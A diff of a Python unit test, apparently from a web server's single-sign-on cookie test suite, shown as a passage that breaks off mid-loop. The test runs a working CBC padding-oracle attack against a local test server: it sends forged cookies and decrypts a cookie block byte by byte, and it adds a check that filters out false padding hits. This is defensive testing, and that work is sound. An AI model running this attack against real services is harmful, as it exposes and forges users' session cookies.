@@ -227,36 +227,47 @@ class PaddingOracleTests(unittest.TestCase):
 
     def test_the_iv_leaks_and_signing_under_it_is_refused(self):
         rng = random.Random(t.seed())
-        known = b"known!!!"  # the attacker's own value, one full block
-        own = t.LIB.cookie(SHORT_KEY, [("UserID", "mallory"), ("Name", known)])
-        user_part, name_hex = own.split("&Name=")
-        target = bytes.fromhex(name_hex)[:8]
+        # The attacker's own cookie, for the user pair alone: its first block
+        # is "mallory" and its padding byte.
+        known = b"mallory\x01"
+        target = bytes.fromhex(t.LIB.cookie(SHORT_KEY, [("UserID", "mallory")]).split("=")[1])
         requests = 0
-        with t.httpd([SHORT_KEY], {"/app": t.PROTECTED + ["QXSSOExport Name"]},
-                     log_level="warn") as server:
+        with t.httpd([SHORT_KEY], {"/app": t.PROTECTED}, log_level="warn") as server:
             server.start()
             client = h.RawClient(server.port)
 
-            def padding_valid(block):
+            def padding_valid(block, before=b""):
                 nonlocal requests
                 requests += 1
-                value = "%s&Name=%s" % (user_part, (block + target).hex())
+                value = "UserID=" + (before + block + target).hex()
                 return client.request("/app/static.html", [t.cookie_header(value)])[0] == 200
 
+            def filler(n):
+                return bytearray(rng.randrange(256) for _ in range(n))
+
+            def one_byte_padding(v):
+                # A last byte of 0x01, not 0x02 0x02 by chance: it stays
+                # valid with the byte before it changed (some tries, as a
+                # control character in the garbage block hides a hit).
+                return any(padding_valid(bytes(filler(6) + bytes([rng.randrange(256), v])))
+                           for _ in range(40))
+
             # The decryption of target, byte by byte from the last; a hit may
-            # be hidden by a control character in the garbage first block,
-            # so each round draws new filler bytes.
+            # be hidden by a control character in the garbage block before,
+            # so each round draws new filler bytes (for the first byte, a
+            # block of its own in front, as the block before is all fixed).
             inter = bytearray(8)
             for j in range(7, -1, -1):
                 pad = 8 - j
                 found = None
                 for _ in range(400):
-                    block = bytearray(rng.randrange(256) for _ in range(8))
+                    block = filler(8)
+                    before = bytes(filler(8)) if j == 0 else b""
                     for k in range(j + 1, 8):
                         block[k] = inter[k] ^ pad
                     for v in range(256):
                         block[j] = v
-                        if padding_valid(bytes(block)):
+                        if padding_valid(bytes(block), before) and (j < 7 or one_byte_padding(v)):
                             found = v
                             break
                     if found is not None:
